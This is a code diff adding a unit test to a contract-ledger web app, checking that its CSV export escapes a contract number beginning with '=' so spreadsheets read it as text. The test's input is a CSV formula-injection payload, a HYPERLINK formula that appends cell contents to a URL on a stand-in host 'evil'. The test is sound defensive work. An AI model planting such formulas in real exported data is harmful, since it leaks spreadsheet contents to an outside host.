@@ -174,6 +174,14 @@ describe("the ledger", () => {
     expect(lines).toHaveLength(21);
     expect(text(document.querySelector(".toast.ok"))).toBe("已导出当前列表");
   });
+
+  it("writes a contract number that a spreadsheet would run as a formula as text", async () => {
+    contracts = [contract(1, { no: '=HYPERLINK("http://evil/?"&A1,"x")' })];
+    await load();
+    exportCSV();
+    const [, csv] = vi.mocked(download).mock.calls.at(-1)!;
+    expect(String(csv).split("\r\n")[1]).toBe(`张三,QH1,财务部,"'=HYPERLINK(""http://evil/?""&A1,""x"")",劳动合同,2024-01-01,2027-12-31,履行中,380`);
+  });
 });
 
 describe("render", () => {
